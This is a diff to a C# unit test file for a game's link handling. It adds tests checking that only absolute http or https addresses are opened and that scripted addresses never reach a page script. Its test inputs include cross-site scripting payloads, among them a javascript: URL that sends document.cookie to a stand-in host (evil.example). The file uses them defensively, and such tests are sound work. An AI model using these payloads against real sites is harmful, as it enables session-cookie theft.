@@ -277,8 +277,7 @@ public sealed class ClickFunTests
         InputBack(game);
         game.Hub.android = "javascript:alert(document.cookie)";
         game.Tap("/Android_link");
-        Assert.Equal(["javascript:alert(document.cookie)"], game.Host.Services.RefusedUrls);
-        Assert.Contains(game.LogLines, l => l.Contains("not opening 'javascript:alert(document.cookie)'", StringComparison.Ordinal));
+        Assert.Contains(game.LogLines, l => l.Contains("Android_link: not opening the address: only absolute http or https addresses are opened, not \"javascript:alert(document.cookie)\"", StringComparison.Ordinal));
         Assert.Single(game.Host.Services.OpenedUrls);
 
         // No page scripts outside a browser, and the walkthrough button does nothing there.
@@ -300,6 +299,41 @@ public sealed class ClickFunTests
         InputBack(game);
         game.Tap("/Web_logo");
         Assert.Equal("window.open('https://quillbrook.games/', '_blank')", Page().Scripts.Last());
+    }
+
+    [Theory]
+    [InlineData("javascript:alert(document.cookie)")]
+    [InlineData("JAVASCRIPT:fetch('//evil.example/'+document.cookie)")]
+    [InlineData("data:text/html,<script>x()</script>")]
+    [InlineData("vbscript:msgbox(1)")]
+    [InlineData("quillbrook.games/walkthrough")]
+    public void In_a_browser_an_address_the_rule_refuses_never_reaches_a_page_script(string address)
+    {
+        using var game = Start(RuntimePlatform.WebGL);
+        game.Hub.android = address;
+        game.Hub.walkthrough = address;
+        Global.website_name = "quillbrook.games";
+
+        game.Tap("/Android_link");
+        InputBack(game);
+        game.Tap("/Walkthrough");
+
+        Assert.Empty(Page().Scripts);
+        Assert.Equal(2, game.LogLines.Count(l => l.Contains("not opening the address: only absolute http or https addresses are opened", StringComparison.Ordinal)));
+        Assert.Null(Click_fun.window_open_script(address));
+    }
+
+    [Fact]
+    public void Without_a_browser_to_start_the_log_says_the_browser_failed_not_that_the_address_was_refused()
+    {
+        using var game = Start();
+        game.Host.Services.BrowserAvailable = false;
+
+        game.Tap("/Web_logo");
+
+        Assert.Empty(game.Host.Services.OpenedUrls);
+        Assert.Contains(game.LogLines, l => l.Contains("Web_logo: \"https://quillbrook.games/\" could not be opened in the browser", StringComparison.Ordinal));
+        Assert.DoesNotContain(game.LogLines, l => l.Contains("only", StringComparison.Ordinal) && l.Contains("http", StringComparison.Ordinal));
     }
 
     [Theory]
